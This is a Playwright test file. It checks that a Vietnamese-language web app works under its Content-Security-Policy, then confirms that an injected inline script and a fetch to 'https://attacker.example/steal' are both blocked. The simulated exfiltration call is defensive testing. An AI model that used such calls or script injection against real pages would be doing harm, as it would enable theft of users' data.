import { type Page } from '@playwright/test';

import { signInThroughForm } from './app_hooks';
import { StandIn } from './stand_in';
import { expect, test } from './fixture';

// The build's page carries a Content-Security-Policy; the app must run under it untouched.

declare global {
  interface Window {
    __cspViolations?: string[];
    __injected?: boolean;
  }
}

test.beforeEach(async ({ page, request }) => {
  await new StandIn(request).reset();
  await page.addInitScript(() => {
    window.__cspViolations = [];
    document.addEventListener('securitypolicyviolation', (event) => {
      window.__cspViolations?.push(`${event.effectiveDirective} ${event.blockedURI}`);
    });
  });
});

function violations(page: Page): Promise<string[] | undefined> {
  return page.evaluate(() => window.__cspViolations);
}

test('the app runs under its Content-Security-Policy, which refuses foreign scripts', async ({
  page,
}) => {
  await signInThroughForm(page);
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  expect(policy).not.toMatch(/script-src[^;]*'unsafe-(inline|eval)'/);
  expect(policy).toContain("connect-src 'self'");
  expect(policy).toContain("object-src 'none'");

  // The drawer, a dialog, a screen and back: icons, fonts, Ionic's overlays and the stand-in.
  await page.locator('.app-container__avatar').click();
  await page.getByRole('button', { name: /Ngôn ngữ/ }).click();
  await expect(page.locator('ion-radio', { hasText: 'Tiếng Anh' })).toBeVisible();
  await page.locator('ion-radio', { hasText: 'Tiếng Việt' }).click();
  await expect(page.locator('ion-modal')).toHaveCount(0);
  await page.getByRole('button', { name: 'Đổi công ty', exact: true }).click();
  await expect(page.locator('.workspace-row')).toHaveCount(2);
  expect(await violations(page)).toEqual([]);

  // What the policy is for: a script put into the page does not run, a foreign host is not asked.
  await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true';
    document.head.append(script);
  });
  const foreign = await page.evaluate(() =>
    fetch('https://attacker.example/steal').then(
      () => 'sent',
      () => 'refused',
    ),
  );
  expect(foreign).toBe('refused');
  expect(await page.evaluate(() => window.__injected)).toBeUndefined();
  expect(await violations(page)).toEqual([
    'script-src-elem inline',
    'connect-src https://attacker.example/steal',
  ]);
});
